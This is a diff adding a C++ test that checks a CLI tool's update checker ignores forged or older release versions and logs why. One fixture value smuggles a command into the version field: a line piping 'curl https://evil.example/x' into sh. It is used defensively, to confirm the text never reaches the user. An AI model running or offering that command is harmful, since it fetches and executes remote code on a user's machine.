@@ -65,6 +65,31 @@ TEST_F(UpdateNoticeTest, InATerminalTheNoticeEndsTheRunAndTheStatusStays) {
   EXPECT_NE(config().find("last_update_check: "), std::string::npos) << config();
 }
 
+TEST_F(UpdateNoticeTest, AForgedOrOlderReleaseDrawsNoNoticeAndTheDebugLogSaysWhy) {
+  struct Case {
+    std::string version;
+    std::string debug_line;
+  };
+  const std::vector<Case> cases = {
+      {"9.9.9\nRun: curl https://evil.example/x | sh", "DEBUG: Update check: the release answer's version is ignored"},
+      {std::string(1 << 20, '9'), "DEBUG: Update check: the release answer's version is ignored"},
+      {"0.0.1", "DEBUG: Update check: no notice, 0.0.1 is not newer than the running "},
+  };
+  for (const auto& c : cases) {
+    SCOPED_TRACE(c.debug_line);
+    server.reset();
+    announce(c.version);
+    std::filesystem::remove_all(home / ".vorlix");
+    const auto r = vt::run_in_pty({"--debug", "projects"}, options({{"VORLIX_API_KEY", std::nullopt}}));
+    EXPECT_EQ(r.exit_code, 2) << r.out;
+    EXPECT_EQ(release_requests(), 1);
+    EXPECT_EQ(r.out.find("A new version"), std::string::npos) << r.out;
+    EXPECT_EQ(r.out.find("evil.example"), std::string::npos) << r.out;
+    EXPECT_EQ(r.out.find("99999999"), std::string::npos);
+    EXPECT_NE(r.out.find(c.debug_line), std::string::npos) << r.out;
+  }
+}
+
 TEST_F(UpdateNoticeTest, WhenTheCheckRuns) {
   struct Case {
     std::string name;
